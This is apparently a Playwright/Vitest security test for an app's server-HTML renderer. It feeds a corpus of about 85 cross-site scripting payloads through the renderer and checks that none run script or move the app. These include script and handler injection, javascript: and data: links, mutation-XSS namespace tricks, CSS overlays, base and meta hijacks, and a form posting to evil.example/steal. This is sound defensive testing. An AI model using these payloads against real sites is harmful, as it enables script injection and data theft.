// Hostile server HTML through the real element in Chromium: nothing may run script, navigate
// the app or leave the app other than through a link that opens outside it.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { createStandIn, type StandIn } from '../devserver/standin';
import { buildWebHarness, startApp, snap, type AppSession } from './harness';

/**
 * The host has to match the route set in `beforeAll`, which answers its requests locally; change
 * both together.
 */
const EVIL = 'https://evil.example';

/** [what it tries, the HTML]; every script in it calls __xss(n) or alert(n). */
const CORPUS: readonly (readonly [string, string])[] = [
  // Scripts.
  ['a script element', '<script>__xss(1)</script>'],
  ['a script from a data address', '<SCRIPT SRC=data:text/javascript,__xss(2)></SCRIPT>'],
  ['a script split around another', '<scr<script>ipt>__xss(3)</scr</script>ipt>'],
  ['a module script', '<script type="module">__xss(4)</script>'],
  ['a script that calls alert', '<script>alert(5)</script>'],
  // Event handlers.
  ['an image error handler', '<img src=x onerror=__xss(6)>'],
  ['a handler in mixed case', '<img src=x OnErRoR=__xss(7)>'],
  ['slashes for blanks', '<img/src=x/onerror=__xss(8)>'],
  ['a body load handler', '<body onload=__xss(9)>text</body>'],
  ['a hover handler', '<div onmouseover="__xss(10)">hover</div>'],
  ['a tap handler', '<p onclick="__xss(11)">tap</p>'],
  ['an open details toggle', '<details open ontoggle=__xss(12)><summary>s</summary>d</details>'],
  ['an autofocus focus handler', '<input autofocus onfocus=__xss(13)>'],
  ['a media source error', '<video><source onerror="__xss(14)"></video>'],
  ['an audio error', '<audio src=x onerror=__xss(15)></audio>'],
  ['a marquee start', '<marquee onstart=__xss(16)>m</marquee>'],
  ['an animation start', '<p style="animation:spin 1s" onanimationstart=__xss(17)>a</p>'],
  ['a handler on a link that also has an address', `<a href="${EVIL}/" onclick="__xss(18)">tap</a>`],
  // Script, data and vbscript addresses.
  ['a script link', '<a href="javascript:__xss(19)">tap</a>'],
  ['a script link in mixed case', '<a href="JaVaScRiPt:__xss(20)">tap</a>'],
  ['a script link after control characters', '<a href=" &#14;  javascript:__xss(21)">tap</a>'],
  ['a tab inside the scheme', '<a href="java&#x09;script:__xss(22)">tap</a>'],
  ['the scheme as character references', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__xss(23)">tap</a>'],
  ['a named colon', '<a href="javascript&colon;__xss(24)">tap</a>'],
  ['a data page link', '<a href="data:text/html,<script>parent.__xss(25)</script>">tap</a>'],
  ['a base64 data page link', '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3MoMjYpPC9zY3JpcHQ+">tap</a>'],
  ['a vbscript link', '<a href="vbscript:msgbox(27)">tap</a>'],
  ['a script image address', '<img src="javascript:__xss(28)">'],
  ['a script in a set of image sources', `<img src="${EVIL}/x.png" srcset="javascript:__xss(29) 1x">`],
  ['a script video poster', '<video poster="javascript:__xss(30)"></video>'],
  // Links that would move the app itself.
  ['a link to a page of the app', '<a href="/home">tap</a>'],
  ['a link to a fragment of the app', '<a href="#/Navigation">tap</a>'],
  ['a protocol-relative link', '<a href="//evil.example/">tap</a>'],
  ['a link aimed at the top window', `<a href="${EVIL}/" target="_top">tap</a>`],
  ['a nested script link', `<a href="${EVIL}/"><a href="javascript:__xss(35)">in</a></a>`],
  ['a link with a ping and a download', `<a href="${EVIL}/" ping="${EVIL}/ping" download>tap</a>`],
  ['a tap on text inside a link', `<a href="${EVIL}/page">a <b>bold</b> link</a>`],
  // SVG and MathML.
  ['an SVG load handler', '<svg onload=__xss(38)>'],
  ['a script inside SVG', '<svg><script>__xss(39)</script></svg>'],
  ['an SVG script link', '<svg><a xlink:href="javascript:__xss(40)"><text x=20 y=20>tap</text></a></svg>'],
  ['an SVG animation begin handler', '<svg><animate onbegin=__xss(41) attributeName=x dur=1s></animate></svg>'],
  ['an SVG set of a link to a script', '<svg><a><set attributeName=href to="javascript:__xss(42)"/><text y=20>tap</text></a></svg>'],
  ['a MathML script link', '<math><maction actiontype="statusline" xlink:href="javascript:__xss(43)">tap</maction></math>'],
  // Frames and documents.
  ['a frame with its own document', '<iframe srcdoc="<script>parent.__xss(44)</script>"></iframe>'],
  ['a frame with a script address', '<iframe src="javascript:parent.__xss(45)"></iframe>'],
  ['an object with a data page', '<object data="data:text/html,<script>parent.__xss(46)</script>"></object>'],
  ['an embed with a data page', '<embed src="data:text/html,<script>parent.__xss(47)</script>">'],
  ['a frameset load handler', '<frameset onload=__xss(48)>'],
  // Markup that changes its meaning when read again.
  ['noscript around an attribute', '<noscript><p title="</noscript><img src=x onerror=__xss(49)>">'],
  ['SVG and style namespace confusion', '<svg></p><style><a id="</style><img src=1 onerror=__xss(50)>">'],
  ['MathML, table and mglyph', '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=__xss(51)&gt;">'],
  ['nested forms in MathML', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__xss(52)>'],
  ['style inside SVG', '<svg><style><img src=x onerror=__xss(53)></style></svg>'],
  ['raw text of xmp', '<xmp><img src=x onerror=__xss(54)></xmp>'],
  ['inert template content', '<template><img src=x onerror=__xss(55)></template>'],
  ['raw text of noembed', '<noembed><img src=x onerror=__xss(56)></noembed>'],
  ['a comment that closes early', '<!--><img src=x onerror=__xss(57)>-->'],
  // Entity tricks.
  ['escaped markup stays text', '&lt;img src=x onerror=__xss(58)&gt;'],
  ['a handler written in references', '<img src=x onerror="&#95;&#95;xss(59)">'],
  ['a quote smuggled in an attribute', '<img src="x" alt="&quot; onerror=&quot;__xss(60)">'],
  ['a scheme with a reference in it', '<a href="javas&#99;ript:__xss(61)">tap</a>'],
  // CSS.
  ['a style sheet that hides the app', '<style>*{display:none}</style><p>styled</p>'],
  ['a layer over the whole app', '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>'],
  ['a script in a background', '<div style="background:url(javascript:__xss(64))">bg</div>'],
  ['a linked style sheet', '<link rel=stylesheet href="data:text/css,*{display:none}">'],
  ["the app's own classes over the whole page", '<p>text</p><div class="page sh-offline">fake page</div>'],
  ['a layer behind a safe colour', '<div style="color:red;position:fixed;inset:0;z-index:99999;background:red">cover</div>'],
  ['a colour that loads an address', `<p style="color:url(${EVIL}/c.png);text-align:center">c</p>`],
  ['a colour computed by script', '<p style="color:expression(__xss(83))">e</p>'],
  ['an alignment that smuggles a layer', '<p style="text-align:center;position:fixed;top:0;left:0;width:100vw;height:100vh">t</p>'],
  ['an escaped property name', '<p style="backgr\\6fund:url(javascript:__xss(85))">b</p>'],
  ['a phone link that runs script', '<a href="tel:javascript:__xss(86)">tap</a>'],
  ['an e-mail link with smuggled headers', '<a href="mailto:a@b.example%0Abcc:x@evil.example">tap</a>'],
  // meta and base.
  ['a refresh to a script', '<meta http-equiv="refresh" content="0;url=javascript:__xss(67)">'],
  ['a refresh to another site', `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
  ['a base for every relative address', `<base href="${EVIL}/">`],
  ['a base with a script address', '<base href="javascript:__xss(70)//">'],
  // Forms.
  ['a form that posts elsewhere', `<form action="${EVIL}/steal" method="post"><input name=q value=1><button>Kirim</button></form>`],
  ['a form with a script action', '<form action="javascript:__xss(72)"><button>Kirim</button></form>'],
  ['a button with a script form action', '<form id=f1></form><button form=f1 formaction="javascript:__xss(73)">go</button>'],
  ['an image input with a form action', '<form><input type=image src=x formaction="javascript:__xss(74)"></form>'],
  ['an old index form', '<isindex action=javascript:__xss(75) type=image>'],
  // Image maps.
  ['an area to another site', `<img src=x usemap="#m1" width=200 height=200><map name="m1"><area shape="rect" coords="0,0,200,200" href="${EVIL}/"></map>`],
  ['an area with a script address', '<map name=m2><area href="javascript:__xss(77)" shape=default></map><img usemap=#m2 src=x>'],
  ['an area to a page of the app', '<map name=m3><area href="/home" shape=default></map><img usemap=#m3 src=x>'],
  // Names that shadow the page's own.
  ['an image named like a document method', '<img name="getElementById" src=x><form name="body"></form>'],
  ['a pop-over with its opener', '<div popover id=p1>over</div><button popovertarget=p1>open</button>'],
];

/**
 * What one payload did, as seen from inside the page. Dialogs, navigations and windows opened by
 * the browser are collected outside it, by the listeners in `beforeAll`.
 */
interface Outcome {
  /**
   * Arguments of the `__xss` calls that ran. In the corpus the number is the payload's place in
   * the list, so hit 18 points to the link that has both an address and an `onclick`.
   */
  hits: string[];
  /** Addresses the app handed to the browser to open outside it. */
  opened: string[];
  location: string;
  /**
   * Changes when a `<base>` element gets into the document, which would redirect the app's
   * relative addresses.
   */
  baseURI: string;
  /**
   * The `typeof` of `document.getElementById`. An image with that name shadows the method, and the
   * value turns from `function` to `object`.
   */
  getElementById: string;
  /**
   * Findings from the markup itself, such as `handler onerror on <img>`, listed even when nothing
   * ran.
   */
  problems: string[];
  links: number;
}

/**
 * In the page: draws the HTML (through the element, or raw for the control), lets it load,
 * touches every element it made, and reports what ran and what the markup still holds.
 */
async function probe(page: Page, html: string, raw = false): Promise<Outcome> {
  return page.evaluate(
    async ({ html, raw }) => {
      const w = window as unknown as { renderServerHtml(h: string): HTMLElement; __hits: string[]; __xss(id: unknown): void; __opened: string[] };
      w.__hits = [];
      w.__opened = [];
      // What the app opens outside itself is written down instead of taking the page's focus.
      window.open = (u?: string | URL) => {
        w.__opened.push(String(u));
        return null;
      };
      w.__xss = (id) => w.__hits.push(String(id));
      let box: HTMLElement;
      if (raw) {
        box = document.createElement('div');
        document.body.append(box);
        box.innerHTML = html;
      } else {
        box = w.renderServerHtml(html);
      }
      const frame = () => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 0)));
      // Every picture has loaded or failed, so any handler of its outcome has run.
      const media = [...box.querySelectorAll<HTMLImageElement>('img[src]')];
      await Promise.all(
        media.map((img) => (img.complete ? null : new Promise((r) => ['load', 'error'].forEach((t) => img.addEventListener(t, r, { once: true }))))),
      );
      await frame();
      for (const el of [...box.querySelectorAll<HTMLElement>('*')]) {
        el.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
        el.focus?.();
        el.click?.();
      }
      await frame();
      await frame();
      const problems: string[] = [];
      const forbidden = 'script,style,link,meta,base,form,input,button,select,textarea,iframe,frame,frameset,object,embed,map,area,svg,math,template';
      for (const el of box.querySelectorAll(forbidden)) problems.push(`element <${el.localName}>`);
      for (const el of box.querySelectorAll('*')) {
        for (const a of el.attributes) {
          // As a browser reads a scheme: blanks and control characters do not count.
          const value = [...a.value].filter((c) => c.charCodeAt(0) > 0x20).join('').toLowerCase();
          if (a.name.startsWith('on')) problems.push(`handler ${a.name} on <${el.localName}>`);
          if (['id', 'name', 'srcdoc', 'action', 'formaction', 'popover', 'popovertarget'].includes(a.name)) problems.push(`attribute ${a.name} on <${el.localName}>`);
          // A text's colour and alignment may stay; no other inline style.
          if (a.name === 'style') {
            const set = [...(el as HTMLElement).style];
            if (set.some((p) => p !== 'color' && p !== 'text-align') || /url\(|expression|var\(/i.test(a.value)) problems.push(`style ${a.value} on <${el.localName}>`);
          }
          if (/^(javascript|vbscript|data:text\/html)/.test(value) || /(^|,)\s*javascript:/.test(value)) problems.push(`address ${a.name}=${a.value} on <${el.localName}>`);
        }
      }
      // Nothing is drawn outside the element's own box.
      const outer = box.getBoundingClientRect();
      for (const el of box.querySelectorAll('*')) {
        const r = el.getBoundingClientRect();
        if (r.width * r.height > 0 && (r.left < outer.left - 1 || r.top < outer.top - 1 || r.right > outer.right + 1 || r.bottom > outer.bottom + 1)) {
          problems.push(`<${el.localName}> drawn outside the element`);
        }
      }
      for (const a of box.querySelectorAll('a[href]')) {
        if (!/^(https?:\/\/|tel:\+?\d|mailto:[^@\s]+@)/i.test(a.getAttribute('href') ?? '')) problems.push(`link to ${a.getAttribute('href')}`);
        if (a.getAttribute('target') !== '_blank' || !/noopener/.test(a.getAttribute('rel') ?? '')) problems.push('link that opens in the app');
      }
      if (raw) box.remove();
      return {
        hits: [...w.__hits],
        opened: [...w.__opened],
        location: location.href,
        baseURI: document.baseURI,
        getElementById: typeof document.getElementById,
        problems,
        links: box.querySelectorAll('a[href]').length,
      };
    },
    { html, raw },
  );
}

describe('server HTML', () => {
  let standIn: StandIn;
  let s: AppSession;
  // Filled by the listeners below and, like the one page, shared by the tests of this block.
  const dialogs: string[] = [];
  const navigations: string[] = [];
  /** Windows the browser opened by itself, without the app asking. */
  const popups: string[] = [];

  beforeAll(async () => {
    standIn = await createStandIn({ distDir: await buildWebHarness() });
    s = await startApp({ standIn });
    // Nothing leaves the machine; a window the browser opens by itself is seen, then closed.
    await s.context.route(/^https?:\/\/evil\.example\//, (r) => r.fulfill({ status: 204, body: '' }));
    // Set after `startApp`, so the app's own page is not counted.
    s.context.on('page', (p) => {
      popups.push(p.url());
      void p.close();
    });
    // Once there is a listener, Playwright leaves the dialog to it. Left open, it would hold up
    // the page and the probe would not return.
    s.page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    // Fires for a change of fragment too, so a link to `#/Navigation` that moved the app would
    // show up. Child frames are left out here; the frame count after the loop covers them.
    s.page.on('framenavigated', (f) => {
      if (f === s.page.mainFrame()) navigations.push(f.url());
    });
    await s.page.goto(standIn.url + '/');
    await s.page.getByTestId('web-test-panel').waitFor();
    // Loading the harness page is a navigation as well. The list is emptied once the panel has
    // appeared, so it holds only what comes later.
    navigations.length = 0;
  });
  // `?.` because `beforeAll` may have failed before either was set.
  afterAll(async () => {
    await s?.close();
    await standIn?.close();
  });

  it('the probe sees script that runs and markup that is unsafe (control, without the element)', async () => {
    // An image handler and a script link are used because a `<script>` set through `innerHTML`
    // does not run.
    const out = await probe(s.page, '<img src=x onerror=__xss("control")><a href="javascript:__xss(\'link\')">x</a>', true);
    expect(out.hits).toEqual(expect.arrayContaining(['control', 'link']));
    // More is found than is asked for: the link alone gives three entries, for its address, its
    // scheme and its missing target.
    expect(out.problems).toEqual(expect.arrayContaining(['handler onerror on <img>', 'link to javascript:__xss(\'link\')']));
  });

  it(`runs no script and moves nothing of the app for any of ${CORPUS.length} hostile payloads`, async () => {
    // Guards against a corpus that shrinks unnoticed.
    expect(CORPUS.length).toBeGreaterThanOrEqual(50);
    const start = s.page.url();
    // Failures are gathered rather than thrown, so one run names all the payloads that got
    // through.
    const failures: string[] = [];
    const leftApp: string[] = [];
    for (const [what, html] of CORPUS) {
      // `dialogs` is not emptied between payloads. With 2 entries before the probe, `slice(2)`
      // below yields only what this payload added.
      const seenDialogs = dialogs.length;
      let out: Outcome;
      try {
        out = await probe(s.page, html);
      } catch (e) {
        // The page went away under the probe: the app was navigated. Back to it for the next one.
        failures.push(`${what}: the app went away (${(e as Error).message.split('\n')[0]})`);
        // Up to three tries, since a navigation still under way can cut a `goto` short; that error
        // is swallowed and the address checked again. The wait below fails the test if the page
        // did not come back.
        for (let i = 0; i < 3 && s.page.url() !== start; i++) await s.page.goto(start).catch(() => undefined);
        await s.page.getByTestId('web-test-panel').waitFor();
        continue;
      }
      leftApp.push(...out.opened);
      const bad = [
        ...out.hits.map((h) => `ran script ${h}`),
        ...dialogs.slice(seenDialogs).map((d) => `dialog ${d}`),
        ...out.problems,
        ...(out.location !== start ? [`moved the app to ${out.location}`] : []),
        ...(out.baseURI !== start ? [`changed the base to ${out.baseURI}`] : []),
        ...(out.getElementById !== 'function' ? ['shadowed document.getElementById'] : []),
      ];
      if (bad.length > 0) failures.push(`${what}: ${bad.join('; ')}`);
    }
    expect(failures).toEqual([]);
    // Also finds a move that was undone before the probe read the address.
    expect(navigations).toEqual([]);
    expect(s.page.frames()).toHaveLength(1);
    expect(await s.page.locator('[data-route]').evaluateAll((els) => els.map((e) => e.getAttribute('data-route')))).toEqual(['/WebTestPanel']);
    // Links that may leave were handed to the browser to open outside the app, and only those.
    expect(leftApp.length).toBeGreaterThan(0);
    expect(leftApp.filter((u) => !u.startsWith(EVIL + '/'))).toEqual([]);
    expect(popups).toEqual([]);
  });

  it('keeps what the text says and opens its links outside the app', async () => {
    const html = `<h3>Syarat &amp; Ketentuan</h3><p>Bayar <b>sebelum</b> batas waktu.</p><ul><li>Satu</li><li>Dua</li></ul><p><a href="${EVIL}/syarat">Baca selengkapnya</a></p>`;
    const out = await probe(s.page, html);
    expect(out.problems).toEqual([]);
    expect(out.links).toBe(1);
    // `innerText` gives the text as shown: `&amp;` reads as `&`, and the bold word runs on within
    // its sentence.
    const text = await s.page.locator('#server-html').innerText();
    expect(text).toContain('Syarat & Ketentuan');
    expect(text).toContain('Bayar sebelum batas waktu.');
    // The probe clicks the surrounding `p` too, but a click travels upwards and not down to the
    // link, so the address is opened once.
    expect(out.opened).toEqual([`${EVIL}/syarat`]);
    await snap(s.page, 'server-html-text');
  });

  it('keeps phone and e-mail links and the colour and alignment of a text', async () => {
    const html =
      '<p style="color: #c00; text-align: center">Penting: bawa KTP asli.</p>' +
      '<p style="text-align: right; position: fixed">Hubungi <a href="tel:+6281234567890">0812-3456-7890</a> atau <a href="mailto:cs@corvane.example">cs@corvane.example</a>.</p>';
    const start = s.page.url();
    const out = await probe(s.page, html);
    expect(out.problems).toEqual([]);
    expect(out.links).toBe(2);
    // The probe tapped both links: they went to the phone's own apps, the app stayed where it was.
    expect(out.location).toBe(start);
    expect(navigations).toEqual([]);
    expect(popups).toEqual([]);
    const box = s.page.locator('#server-html .server-html');
    expect(await box.locator('a').evaluateAll((as) => as.map((a) => a.getAttribute('href')))).toEqual(['tel:+6281234567890', 'mailto:cs@corvane.example']);
    const look = (i: number) =>
      box.locator('p').nth(i).evaluate((p) => {
        const c = getComputedStyle(p);
        return [c.color, c.textAlign, c.position];
      });
    expect(await look(0)).toEqual(['rgb(204, 0, 0)', 'center', 'static']);
    expect(await look(1)).toEqual([expect.any(String), 'right', 'static']);
    await snap(s.page, 'server-html-contact');
  });
});
